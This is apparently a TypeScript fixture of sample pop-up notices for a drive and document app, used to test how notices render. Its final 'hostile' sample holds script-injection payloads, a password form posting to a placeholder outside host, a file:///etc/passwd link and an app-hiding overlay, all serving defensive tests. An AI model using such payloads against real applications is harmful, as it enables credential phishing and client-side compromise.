import {
  Vorlix_PopUpCloseType as CloseType,
  Vorlix_PopUpEffectApp as EffectApp,
  Vorlix_PopUpEffectTime as EffectTime,
  Vorlix_PopUpType as Type,
} from "@/common/wire/account";
import type { PopUp } from "./company";

const command = (target: string, query: Readonly<Record<string, string | number>>): string =>
  `AdUrlAdpter://${target}?${new URLSearchParams(Object.fromEntries(Object.entries(query).map(([name, value]) => [name, String(value)])))}`;
/** Ends the notice beside whatever else the link does. */
const ending = (eventType: string) => ({ withAdEvent: 1, eventType, visible: 0 });
const linkTo = (address: string, text: string, look = ""): string =>
  `<a class="${look}" href="${address.replaceAll("&", "&amp;")}">${text}</a>`;

const style = `<style>
  a { padding: 5px 14px; border: 1px solid #cfd4dd; border-radius: 6px; color: #1d2330; background: #fff; text-decoration: none }
  a.main { border-color: #2458d3; color: #fff; background: #2458d3 }
  h3 { margin: 0 0 6px; font-size: 16px }
  p { margin: 0; color: #555e70 }
  .banner { display: flex; gap: 20px; align-items: center; height: 72px; padding: 0 56px 0 24px }
  .banner div { flex: 1 }
  .banner h3 { margin: 0; font-size: 13px }
  .picture { display: grid; height: 200px; place-items: center; font-size: 72px }
  .text { padding: 24px }
  .links { display: flex; gap: 8px; justify-content: flex-end; padding: 0 24px 20px }
</style>`;

const page = (colour: string, picture: string, title: string, text: string, ...links: readonly string[]): string =>
  `${style}<div class="picture" style="background: ${colour}">${picture}</div>
  <div class="text"><h3>${title}</h3><p>${text}</p></div><div class="links">${links.join("")}</div>`;

const turn = (way: "next" | "prev"): string => command("adevent", { eventType: "sDialog", [way]: 1 });

/** Notices to try the program with: each kind, each way to leave it and each time at which it counts as seen. */
export const samplePopUps = {
  banner: {
    task_id: "9001",
    type: Type.kBannerPopUp,
    effect_app: EffectApp.kBothDriveAndDoc,
    close_type: CloseType.kCloseButton,
    effect_time: EffectTime.kOnceExposure,
    content: [
      `${style}<div class="banner">📱<div><h3>手机也能扫描归档了</h3><p>拍照后自动裁切、校正，并保存到个人空间</p></div>
      ${linkTo(command("toast", { message: "已发送到手机", type: "success", ...ending("banner") }), "了解更多")}</div>`,
    ],
  },
  news: {
    task_id: "9002",
    type: Type.kSplashPopUp,
    effect_app: EffectApp.kOnlyDrive,
    close_type: CloseType.kButtonAndOtherSpace,
    effect_time: EffectTime.kOnceUse,
    content: [
      page(
        "#dfe7fb",
        "📁",
        "共享空间可以邀请客户了",
        "对方扫码即可加入，只能看到这个空间里的文件。",
        linkTo(command("router", { to: "personalSpace", ...ending("dialog") }), "去看看", "main"),
      ),
    ],
  },
  tour: {
    task_id: "9003",
    type: Type.kSplashPopUp,
    effect_app: EffectApp.kOnlyDrive,
    close_type: CloseType.kCloseButton,
    effect_time: EffectTime.kOnceUse,
    content: [
      page("#e2f3e8", "💻", "局域网同步", "同一办公室里的电脑直接互传。", linkTo(turn("next"), "下一步", "main")),
      page(
        "#fdf0dc",
        "⚡",
        "大文件不再占用外网带宽",
        "离开办公室后照常同步。",
        linkTo(turn("prev"), "上一步"),
        linkTo(command("adevent", { eventType: "sDialog", skip: 1 }), "知道了", "main"),
      ),
    ],
  },
  /** One page that is left by a click beside it, and comes back each day. */
  reminder: {
    task_id: "9004",
    type: Type.kMiddlePopUp,
    effect_app: EffectApp.kOnlyDrive,
    close_type: CloseType.kOtherSpace,
    effect_time: EffectTime.kNeverClose,
    content: [page("#fbe3e3", "🔑", "请尽快修改密码", "公司要求每 90 天更换一次。")],
  },
  documents: {
    task_id: "9005",
    type: Type.kSplashPopUp,
    effect_app: EffectApp.kOnlyDoc,
    close_type: CloseType.kCloseButton,
    effect_time: EffectTime.kOnceUse,
    content: [
      page(
        "#e8e3fb",
        "📄",
        "新的文档模板",
        "会议纪要、周报和项目计划。",
        linkTo(command("window", { win: "lettrioTmlStore", tab: "doc", ...ending("dialog") }), "查看模板", "main"),
      ),
    ],
  },
  /** What somebody would send who has got hold of the server. Nothing in it leads out of it, either. */
  hostile: {
    task_id: "9006",
    type: Type.kSplashPopUp,
    effect_app: EffectApp.kOnlyDrive,
    close_type: CloseType.kCanNotClose,
    effect_time: EffectTime.kOnceUse,
    content: [
      `<style>body, #app { display: none } :host { position: fixed !important; inset: 0 !important; z-index: 99999 }</style>
      <img src="/missing.png" onerror="window.isHacked = true"><script>window.isHacked = true</script>
      <form action="https://away.test"><input name="password"></form><h3 onclick="window.isHacked = true">奖品</h3>
      ${linkTo("javascript:window.isHacked = true", "脚本")}
      ${linkTo("file:///etc/passwd", "文件")}
      ${linkTo("tknimbra://open?pagename=errorTips", "页面")}
      ${linkTo("tknimbra://open?pagename=about&url=errorTips.html", "地址")}
      ${linkTo(command("link", { url: "http://away.test/disk/mngpage" }), "管理")}`,
    ],
  },
} satisfies Readonly<Record<string, PopUp>>;
